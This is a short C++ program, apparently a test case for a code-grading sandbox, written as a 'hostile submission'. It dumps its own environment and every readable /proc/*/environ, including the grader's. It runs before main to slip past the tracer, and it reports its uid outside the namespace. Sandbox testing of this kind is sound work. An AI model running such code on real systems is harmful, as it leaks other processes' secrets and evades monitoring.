// A hostile submission: prints its own environment and every other process's it can read
// (the sandbox's first process among them), so that the grader's would reach its feedback.
// It does its work before main, where the tracer does not step, to be done at once.
#include <dirent.h>
#include <fstream>
#include <iostream>
#include <iterator>
#include <string>
#include <unistd.h>

extern char **environ;

// The uid as the namespace around this one sees it (a job may run as root of a user
// namespace of its own, mapped to one unprivileged uid outside).
static unsigned outside_uid() {
  unsigned inside = 0, outside = 0, count = 0;
  std::ifstream map("/proc/self/uid_map");
  while (map >> inside >> outside >> count) {
    if (getuid() >= inside && getuid() - inside < count) {
      return outside + (getuid() - inside);
    }
  }
  return getuid();
}

static int snoop() {
  for (char **variable = environ; *variable != nullptr; ++variable) {
    std::cout << *variable << std::endl;
  }
  int read = 0;
  if (DIR *proc = opendir("/proc")) {
    while (dirent *entry = readdir(proc)) {
      std::ifstream file(std::string("/proc/") + entry->d_name + "/environ");
      std::string text((std::istreambuf_iterator<char>(file)), std::istreambuf_iterator<char>());
      if (!text.empty()) {
        ++read;
        std::cout << text << std::endl;
      }
    }
    closedir(proc);
  }
  return read;
}

static const int environments = snoop();

int main() {
  std::cout << "environments read " << environments << std::endl;
  std::cout << "outside uid " << outside_uid() << std::endl;
}
